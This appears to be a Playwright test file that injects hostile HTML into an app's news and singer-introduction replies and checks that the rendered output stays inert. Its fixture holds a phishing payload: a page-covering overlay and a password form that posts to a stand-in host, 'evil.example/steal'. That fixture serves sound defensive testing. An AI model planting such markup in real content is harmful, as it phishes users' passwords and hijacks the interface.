/*
 * Feeds hostile markup through the app's rich text and checks that only harmless content reaches
 * the screen. Real service replies are fetched, one Content field is replaced on the way back, and
 * the app renders the result as usual. News is checked in the list summary, on the detail screen
 * and through its link; the singer introduction is then held to the same rules. The routes have to
 * be installed before the screen is opened.
 */
import type { Page } from '@playwright/test'
import { expect, LISTENER_PHONE, signInByStorage, test } from '../fixtures.js'

/**
 * Covered screens stay in the document, so a plain selector could match one underneath; the last
 * uncovered layer is the one on top.
 */
const topScreen = (page: Page) => page.locator('.page-layer:not(.covered)').last()

/** An operator text written to take the app over: restyle it, cover it, and ask for a password. */
const HOSTILE = [
  '<style>body, .page-layer { background: rgb(255, 0, 0) !important; }</style>',
  '<div class="cover" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:rgb(255,255,255)">请重新登录</div>',
  '<form action="https://evil.example/steal"><input type="password" placeholder="登录密码"><button>确认登录</button></form>',
  '<p>正文<a href="https://example.com/more">详情</a></p>',
].join('')

/** The real service's news, with the current item's content replaced by the hostile text. */
async function hostileNews(page: Page): Promise<void> {
  await page.route(/\/api\/Home\/GetMessageDetail/, async (route) => {
    const reply = await (await route.fetch()).json()
    // Only the item at index 1 is altered, and a reply without one passes through unchanged.
    if (reply.data?.[1]) reply.data[1].Content = HOSTILE
    await route.fulfill({ json: reply })
  })
  await page.route(/\/api\/Home\/GetMessageList/, async (route) => {
    const reply = await (await route.fetch()).json()
    // Later pages may be empty.
    if (reply.data.List.length) reply.data.List[0].Content = HOSTILE
    await route.fulfill({ json: reply })
  })
}

test('a hostile news item renders inert: no restyling, no cover over the back arrow, no form, links leave in a new tab', async ({ page, context }) => {
  await signInByStorage(page, LISTENER_PHONE)
  await hostileNews(page)
  await page.goto('/pages/news-list')
  const list = topScreen(page)
  const first = list.locator('.news-row').first()
  // The summary is the bare text of all parts run together. The button's label survives as text,
  // while the style rules and the input's placeholder leave no trace.
  await expect(first.locator('.news-summary')).toHaveText(/^请重新登录确认登录正文详情$/)
  await first.click()

  const detail = topScreen(page)
  await expect(detail.locator('.rich-text')).toContainText('正文')
  expect(await page.locator('style:has-text("rgb(255, 0, 0)")').count()).toBe(0)
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)')
  await expect(detail.locator('.rich-text form, .rich-text input, .rich-text button')).toHaveCount(0)
  // The pattern looks at whole property names, at the start or after a semicolon, so
  // background-position would not count. The matcher needs a string, so the div must still carry a
  // style attribute.
  expect(await detail.locator('.rich-text div').first().getAttribute('style')).not.toMatch(/(^|;)\s*(position|z-index|inset)\s*:/)

  // The back arrow is still what a tap there reaches.
  const arrow = detail.getByLabel('返回')
  const box = (await arrow.boundingBox())!
  // Asks the page which element lies at the arrow's centre; a cover over the navigation bar would
  // be found there instead.
  const reached = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('.nav-bar') !== null, [box.x + box.width / 2, box.y + box.height / 2])
  expect(reached).toBe(true)

  const link = detail.locator('.rich-text a')
  await expect(link).toHaveAttribute('target', '_blank')
  await expect(link).toHaveAttribute('rel', /noopener/)
  // Routed on the context because the link opens a second page, which a route on the first page
  // would not reach.
  await context.route('https://example.com/**', (route) => route.fulfill({ body: '<p>outside</p>', contentType: 'text/html' }))
  const [opened] = await Promise.all([context.waitForEvent('page'), link.click()])
  await opened.waitForLoadState()
  expect(opened.url()).toBe('https://example.com/more')
  // Without an opener the outside page has no handle on the app's window.
  expect(await opened.evaluate(() => window.opener)).toBeNull()
  // The app stays where it was.
  await expect(page).toHaveURL(/\/pages\/news-detail\?ID=\d+$/)
})

test('a hostile singer introduction renders inert under the same rules as news', async ({ page }) => {
  await signInByStorage(page, LISTENER_PHONE)
  await page.route(/\/api\/Home\/GetApSingerModel/, async (route) => {
    const reply = await (await route.fetch()).json()
    reply.data.Content = HOSTILE
    await route.fulfill({ json: reply })
  })
  await page.goto('/pages/singer-detail?id=1')
  const intro = topScreen(page).locator('.intro-text')
  await expect(intro).toContainText('正文')
  await expect(intro.locator('style, form, input, button')).toHaveCount(0)
  // The overlay's div stays as content, but nothing that could lift it over the screen may remain
  // in its style.
  expect(await intro.locator('div').first().getAttribute('style')).not.toMatch(/(^|;)\s*(position|z-index|inset)\s*:/)
  await expect(intro.locator('a')).toHaveAttribute('rel', /noopener/)
  await page.screenshot({ path: 'test-results/singer-intro-hostile.png' })
})
